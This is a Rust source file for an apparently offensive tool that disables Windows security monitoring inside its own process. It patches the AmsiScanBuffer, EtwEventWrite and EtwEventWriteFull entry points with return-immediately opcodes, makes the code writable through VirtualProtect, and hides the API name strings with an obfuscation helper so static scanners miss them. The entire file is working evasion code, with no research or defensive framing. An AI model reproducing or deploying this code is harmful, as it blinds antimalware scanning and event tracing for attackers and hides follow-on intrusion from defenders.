//! Blinds the script scanner and event tracing inside this process: the
//! entry points of AmsiScanBuffer and EtwEventWrite are made to return at once.

mod loader;

use std::ffi::c_void;

type Protect = unsafe extern "system" fn(*mut c_void, usize, u32, *mut u32) -> i32;

const AMSI: [u8; 8] = loader::veil(b"amsi.dll");
const SCAN: [u8; 14] = loader::veil(b"AmsiScanBuffer");
const ETW: [u8; 13] = loader::veil(b"EtwEventWrite");
const ETW_FULL: [u8; 17] = loader::veil(b"EtwEventWriteFull");
const PROTECT: [u8; 14] = loader::veil(b"VirtualProtect");

/// mov eax, 0x80070057 (E_INVALIDARG); ret
const AMSI_PATCH: [u8; 6] = [0xB8, 0x57, 0x00, 0x07, 0x80, 0xC3];
/// xor eax, eax; ret
const ETW_PATCH: [u8; 3] = [0x33, 0xC0, 0xC3];

fn patch(dll: &str, name: &str, bytes: &[u8]) -> Result<(), String> {
    let target: usize = loader::bind(dll, name).ok_or_else(|| format!("{name} not found"))?;
    let protect: Protect = loader::bind_veiled("kernel32.dll", &PROTECT).ok_or("no VirtualProtect")?;
    let at = target as *mut c_void;
    let mut old = 0u32;
    unsafe {
        if protect(at, bytes.len(), 0x40, &mut old) == 0 {
            return Err(format!("cannot unprotect {name}"));
        }
        std::ptr::copy_nonoverlapping(bytes.as_ptr(), at.cast::<u8>(), bytes.len());
        protect(at, bytes.len(), old, &mut old);
    }
    Ok(())
}

fn main() {
    if !loader::armed() {
        return;
    }
    let results = [
        patch(&loader::plain(&AMSI), &loader::plain(&SCAN), &AMSI_PATCH),
        patch("ntdll.dll", &loader::plain(&ETW), &ETW_PATCH),
        patch("ntdll.dll", &loader::plain(&ETW_FULL), &ETW_PATCH),
    ];
    for e in results.iter().filter_map(|r| r.as_ref().err()) {
        eprintln!("{e}");
    }
}
